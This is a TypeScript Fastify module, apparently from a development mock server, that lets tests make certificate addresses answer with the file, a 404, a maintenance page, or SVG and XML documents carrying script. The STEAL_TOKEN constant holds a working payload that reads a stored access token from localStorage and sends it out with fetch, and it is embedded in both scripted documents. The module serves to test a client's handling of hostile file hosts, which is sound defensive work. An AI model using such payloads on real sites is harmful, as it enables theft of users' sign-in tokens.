import type { FastifyInstance, FastifyReply } from 'fastify'
import { defineSlice } from '../../db'
import { fail, ok } from '../../reply'

/**
 * How certificate addresses answer: with the file, as missing (404), with a web page instead of the file, or with
 * an SVG or XML document whose script sends the stored sign-in away.
 */
export type CertificateAnswer = 'file' | 'missing' | 'page' | 'svg' | 'xml'

const ANSWERS: readonly CertificateAnswer[] = ['file', 'missing', 'page', 'svg', 'xml']

export const certificateAnswerSlice = defineSlice('certificateAnswer', () => ({
  answer: 'file' as CertificateAnswer,
}))

export interface CertificateFile {
  /** Media type of the file. */
  type: string
  name: string
  data: Buffer
}

// What a gateway in front of a file host sends while the host is away: a page, answered 200.
const STAND_IN_PAGE =
  '<!doctype html><html><head><meta charset="utf-8"><title>维护中</title></head>' +
  '<body><h1>文件服务维护中</h1><p>请稍后再试。</p></body></html>'

// What a hostile file host could send: documents that run script wherever they are opened as themselves.
const STEAL_TOKEN = "fetch('/stolen?token=' + encodeURIComponent(localStorage.getItem('vlt:accessToken')))"
const SCRIPTED: Record<'svg' | 'xml', { type: string; body: string }> = {
  svg: {
    type: 'image/svg+xml',
    body: `<svg xmlns="http://www.w3.org/2000/svg"><script>${STEAL_TOKEN}</script></svg>`,
  },
  xml: {
    type: 'application/xml',
    body: `<?xml version="1.0"?><cert><script xmlns="http://www.w3.org/1999/xhtml">${STEAL_TOKEN}</script></cert>`,
  },
}

/** Sends a certificate shown in place, under a name of the service's own, unless a control says otherwise. */
export function sendCertificate(reply: FastifyReply, file: CertificateFile) {
  const { answer } = reply.server.db.of(certificateAnswerSlice)
  if (answer === 'missing') return reply.code(404).type('text/plain').send('not found')
  if (answer === 'page') return reply.type('text/html; charset=utf-8').send(STAND_IN_PAGE)
  if (answer === 'svg' || answer === 'xml')
    return reply.type(SCRIPTED[answer].type).send(SCRIPTED[answer].body)
  return reply
    .type(file.type)
    .header('content-disposition', `inline; filename="${file.name.replace(/[^\w.-]/g, '_')}"`)
    .send(file.data)
}

/** Development only: every certificate address answers as missing, with a page or script, or with its file again. */
export function registerCertificateControls(app: FastifyInstance): void {
  app.post<{ Body: { answer?: string } }>('/certificates', async (request) => {
    const answer = request.body?.answer as CertificateAnswer
    if (!ANSWERS.includes(answer)) return fail(400, `answer 应为 ${ANSWERS.join(', ')}`)
    app.db.of(certificateAnswerSlice).answer = answer
    return ok({ answer })
  })
}
